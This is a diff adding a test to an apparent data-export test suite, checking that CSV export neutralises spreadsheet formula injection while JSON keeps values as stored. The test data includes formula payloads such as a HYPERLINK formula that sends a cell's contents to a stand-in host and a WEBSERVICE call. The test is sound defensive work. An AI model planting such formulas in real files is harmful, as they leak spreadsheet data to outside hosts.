@@ -148,6 +148,52 @@ describe.each(databases)('data export on %s', (dialect) => {
     expect((await t.call('GET', '/api/users/me/export')).status).toBe(401);
   });
 
+  it('writes CSV fields that a spreadsheet would run as formulas as text, and JSON as stored', async () => {
+    const me = await t.register();
+    const formulas = [
+      '=HYPERLINK("http://x/?"&B3,"点击查看")',
+      '=WEBSERVICE("http://x/")',
+      '+1+1',
+      '-1+1',
+      '@SUM(1)',
+    ];
+    await t.call('POST', '/api/tasks/batch', {
+      token: me.token,
+      body: [
+        ...formulas.map((title) => ({ title, taskDate: '2026-03-01' })),
+        { title: '1=1 - 2', note: '\t=1+1', taskDate: '2026-03-01' },
+        { title: '普通', note: '\r=2', taskDate: '2026-03-02' },
+      ],
+    });
+    await t.call('POST', '/api/checkins', {
+      token: me.token,
+      body: { checkinDate: '2026-03-03', tasks: [], dailyReflection: '=1+2' },
+    });
+
+    const csv = await t.app.inject({
+      method: 'GET',
+      url: '/api/users/me/export?format=csv',
+      headers: { authorization: `Bearer ${me.token}` },
+    });
+    const text = csv.rawPayload.subarray(3).toString('utf8');
+    expect(text).toContain('\r\n2026-03-01,"\'=HYPERLINK(""http://x/?""&B3,""点击查看"")",');
+    const rows = parseCsv(text).slice(1);
+    expect(rows.map((r) => [r[1], r[2], r[8]])).toEqual([
+      ...formulas.map((title) => [`'${title}`, '', '']),
+      ['1=1 - 2', "'\t=1+1", ''],
+      ['普通', "'\r=2", ''],
+      ['', '', "'=1+2"],
+    ]);
+
+    const file = (await t.call('GET', '/api/users/me/export', { token: me.token })).body;
+    expect(file.tasks.map((task: { title: string }) => task.title)).toEqual([
+      ...formulas,
+      '1=1 - 2',
+      '普通',
+    ]);
+    expect(file.checkins[0].dailyReflection).toBe('=1+2');
+  });
+
   it('reads a history longer than one page in order, each record once', async () => {
     const me = await t.register();
     const dates = Array.from({ length: 620 }, (_, i) =>
